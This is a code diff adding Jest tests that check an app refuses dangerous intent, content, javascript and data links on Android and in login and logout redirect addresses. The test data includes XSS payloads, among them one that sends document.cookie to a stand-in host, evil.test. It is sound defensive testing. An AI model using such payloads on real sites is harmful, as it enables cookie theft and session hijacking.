@@ -75,6 +75,21 @@ describe('links of other schemes', () => {
     jest.useRealTimers();
   });
 
+  it.each([
+    'intent://data/app.db#Intent;scheme=file;end',
+    'intent://com.app.files/db#Intent;package=com.app;scheme=content;end',
+    'content://com.app.files/db',
+    'javascript:alert(1)',
+  ])('refuses %s without handing it to the Android host', async (link) => {
+    jest.useFakeTimers();
+    const screen = await commandScreen('android');
+    await expect(screen.main.inAppScheme(link)).resolves.toBe(true);
+    await jest.advanceTimersByTimeAsync(1000);
+    jest.useRealTimers();
+    expect(screen.observed()).toEqual(nothing);
+    expect(AppEventLog.instance.entries('command').at(-1)?.detail?.did).toMatch(/^refused/);
+  });
+
   it("loads the Android host's fallback address of an intent link in the main layer", async () => {
     jest.useFakeTimers();
     const screen = await commandScreen('android');
@@ -173,6 +188,28 @@ describe('web login and logout commands', () => {
     expect([screen.syncLogin.mock.calls.length, screen.syncLogout.mock.calls.length]).toEqual([
       1, 1,
     ]);
+  });
+
+  // A page's redirect address is loaded by a script in the main layer: only a web address may be.
+  it.each([
+    ['logout', 'javascript:alert(document.cookie)', ''],
+    ['logout', ' JavaScript:fetch("//evil.test/"+document.cookie)', ''],
+    ['logout', 'data:text/html,<script>alert(1)</script>', ''],
+    ['logout', '/myshop/index.html', 'https://localhost:8443/myshop/index.html'],
+    ['login', 'javascript:alert(document.cookie)', ''],
+    ['login', '/myshop/index.html', 'https://localhost:8443/myshop/index.html'],
+  ])('a %s redirecting to %j loads %j', async (command, redirect, loaded) => {
+    const screen = await loginScreen(false);
+    const session = new SlowWebLogin({ redirect, logoutUrl: redirect });
+    webLoginSessions.current = session;
+    const link = `${command}://${command === 'login' ? 'userinfo' : 'logout'}?redirect_url=${encodeURIComponent(redirect)}`;
+    await expect(screen.main.inAppScheme(link)).resolves.toBe(true);
+    await flush();
+    expect(command === 'login' ? session.logins : session.logouts).toEqual([link]);
+    expect(screen.platform.webView.mainLayerUrl()).toBe(loaded);
+    expect(screen.layer.calls.join(' ')).not.toMatch(/script:/i);
+    const did = String(AppEventLog.instance.entries('command').at(-1)?.detail?.did);
+    expect(did.includes('refused the redirect')).toBe(loaded === '');
   });
 
   it('loads the address the logout answers', async () => {
